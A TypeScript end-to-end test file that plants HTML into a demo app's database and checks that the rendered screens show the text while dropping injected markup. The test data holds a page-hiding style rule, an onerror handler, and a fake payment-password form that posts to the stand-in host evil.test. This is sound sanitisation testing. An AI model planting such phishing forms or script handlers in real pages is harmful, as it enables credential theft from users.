/*
 * Puts HTML with a style sheet, a form and an event handler into the demo database and checks that
 * the screens show its text without those parts. Each case brings a route, the planted row and the
 * text to look for.
 */
import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { demoServer, openPhone } from './harness'

const frontPage = (page: Page) => page.locator('.page-stack-page[data-page-top="true"]')

/** What a page author may put in, and what must not reach the screen of it. */
const unwanted =
  '<style>.page-stack-page { display: none }</style>' +
  '<form action="https://evil.test/"><input name="password" placeholder="支付密码"><button>确认</button></form>' +
  '<img src="/public/images/logo.svg" onerror="window.__hit = 1">'

describe('server HTML', () => {
  it.each([
    {
      name: 'a book description',
      route: 'zu_reduver/native/all/index?type=book_directory&id=101',
      // The updated row has the same id as the one in the route, 101.
      plant: (db: Awaited<ReturnType<typeof demoServer>>['db']) =>
        db
          .prepare('UPDATE knowledge_columns SET description = ? WHERE sys_goods_id = 101')
          .run(`<p>简介正文</p>${unwanted}`),
      text: '简介正文',
    },
    {
      name: 'an agreement',
      route: 'zu_reduver/native/all/index?type=agreement&mode=1&title=用户协议',
      plant: (db: Awaited<ReturnType<typeof demoServer>>['db']) =>
        db
          .prepare("UPDATE app_settings SET value = ? WHERE name = 'service_agreement'")
          .run(`<p>协议正文</p>${unwanted}`),
      text: '协议正文',
    },
  ])('in $name keeps no style sheet, form, field or handler', async ({ route, plant, text }) => {
    // Planting comes before the phone opens, so the page's first request already gets the changed
    // HTML.
    plant((await demoServer()).db)
    const { page } = await openPhone(route)
    const screen = frontPage(page)
    // The checks below look for absence and would pass on an empty screen, so the text must appear
    // first.
    await expect.poll(() => screen.getByText(text).count()).toBeGreaterThan(0)
    expect(await screen.locator('style, form, input, button[type="submit"], [onerror]').count()).toBe(0)
    expect(await screen.getByText('确认', { exact: true }).count()).toBe(0)
    // Stays undefined unless the planted handler has run.
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
  })
})
